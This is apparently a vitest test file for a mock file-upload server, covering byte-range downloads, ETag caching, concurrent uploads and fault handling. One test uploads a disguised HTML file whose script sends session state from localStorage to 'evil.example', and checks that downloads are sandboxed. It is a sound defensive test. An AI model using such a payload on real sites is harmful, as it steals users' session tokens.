import type { AddressInfo } from 'node:net'
import { afterAll, beforeAll, expect, it } from 'vitest'
import type { FileAnswer } from '../endpoints'
import { personBy } from '../world/people/people'
import { issueTokens } from '../world/session/tokens'
import { createMillServer } from '../http'
import { phoneOf } from '../phone'
import { createWorld } from '../world'

const world = createWorld()
const server = createMillServer(world, (_, response) => response.end('the app'))
const headers = { authorization: `Bearer ${issueTokens(world, personBy(world, 'username', 'xswxg')!).access_token}` }
let api = ''

beforeAll(async () => {
  await new Promise<void>(resolve => server.listen(0, resolve))
  api = `http://localhost:${(server.address() as AddressInfo).port}/api/`
})
afterAll(() => server.close())

it('an uploaded file comes back byte for byte, whole and in pieces', async () => {
  const bytes = Uint8Array.from({ length: 5000 }, (_, place) => place * 7 % 256)
  const body = new FormData()
  body.append('type', '20')
  body.append('file', new File([bytes], '故障 视频.mp4', { type: 'video/mp4' }))
  const { data: { fileId } } = await (await fetch(`${api}admin/sys-file/upload`, { method: 'POST', headers, body })).json()

  const { data: [listed] } = await (await fetch(`${api}admin/sys-file/list?ids=${fileId}&ids=none`, { headers })).json()
  expect(listed).toMatchObject({ id: fileId, original: '故障 视频.mp4', size: 5000 })

  const piece = async (range?: string) => {
    const reply = await fetch(`${api}admin/sys-file/fileRedirectUrl?id=${fileId}`, { headers: range ? { range } : {} })
    return [reply.status, reply.headers.get('content-range'), new Uint8Array(await reply.arrayBuffer())]
  }
  expect(await piece()).toEqual([200, null, bytes])
  expect(await piece('bytes=10-19')).toEqual([206, 'bytes 10-19/5000', bytes.slice(10, 20)])
  expect(await piece('bytes=4990-')).toEqual([206, 'bytes 4990-4999/5000', bytes.slice(4990)])
  expect(await piece('bytes=-5')).toEqual([206, 'bytes 4995-4999/5000', bytes.slice(4995)])
  expect((await piece('bytes=6000-'))[0]).toBe(416)
})

it('a file is sent again only to phones with another version of it', async () => {
  const ask = (headers = {}) => fetch(`${api}admin/sys-file/fileRedirectUrl?id=photo-1`, { headers, cache: 'no-store' })
  const etag = (await ask()).headers.get('etag')!
  expect((await ask({ 'if-none-match': etag })).status).toBe(304)
  expect((await ask({ 'if-none-match': '"other"' })).status).toBe(200)
  expect((await ask({ range: 'bytes=0-9', 'if-range': etag })).status).toBe(206)
  expect((await ask({ range: 'bytes=0-9', 'if-range': '"other"' })).status).toBe(200)
})

it('files uploaded at the same time are kept apart', async () => {
  const { get, post } = phoneOf(world, 'xswxg')
  const names = ['a.jpg', 'b.jpg', 'c.jpg']
  const sent = await Promise.all(names.map(name => post('admin/sys-file/upload', { type: '10', file: new File([name], name) })))
  const stored = await Promise.all(sent.map(({ fileId }) => get<FileAnswer>('admin/sys-file/fileRedirectUrl', { id: fileId })))
  expect(stored.map(({ bytes }) => Buffer.from(bytes).toString())).toEqual(names)
})

it('an uploaded file can\'t run scripts on the phone that opens it', async () => {
  const body = new FormData()
  body.append(
    'file',
    new File(['<script>fetch("//evil.example", { body: localStorage["zel-session-state"] })</script>'], 'note.pdf', { type: 'text/html' }),
  )
  const {
    data: { fileId },
  } = await (await fetch(`${api}admin/sys-file/upload`, { method: 'POST', headers, body })).json()
  const reply = await fetch(`${api}admin/sys-file/fileRedirectUrl?id=${fileId}`)
  expect(reply.headers.get('content-security-policy')).toBe('sandbox')
})

it('the mill misbehaves as its switches say', async () => {
  const info = () => fetch(`${api}admin/user/info`, { headers })
  const repaired = world.switches.fail('user/info', '数据库繁忙')
  expect(await (await info()).json()).toMatchObject({ ok: false, msg: '数据库繁忙' })
  repaired()
  world.switches.drop('user')
  await expect(info()).rejects.toThrow()
  world.switches.clear()
  expect((await info()).ok).toBe(true)
})

it('an unknown path is recorded as a fault', async () => {
  expect((await fetch(`${api}admin/nothing`, { headers })).status).toBe(404)
  expect(world.faults.splice(0)).toEqual([expect.stringContaining('GET admin/nothing')])
})

it('the mill survives an unreadable request', async () => {
  const broken = { method: 'POST', headers: { ...headers, 'content-type': 'application/json' }, body: '{"a":' }
  await expect(fetch(`${api}admin/sysLogin`, broken)).rejects.toThrow()
  expect(world.faults.splice(0)).toHaveLength(1)
  expect((await fetch(`${api}admin/user/info`, { headers })).ok).toBe(true)
})
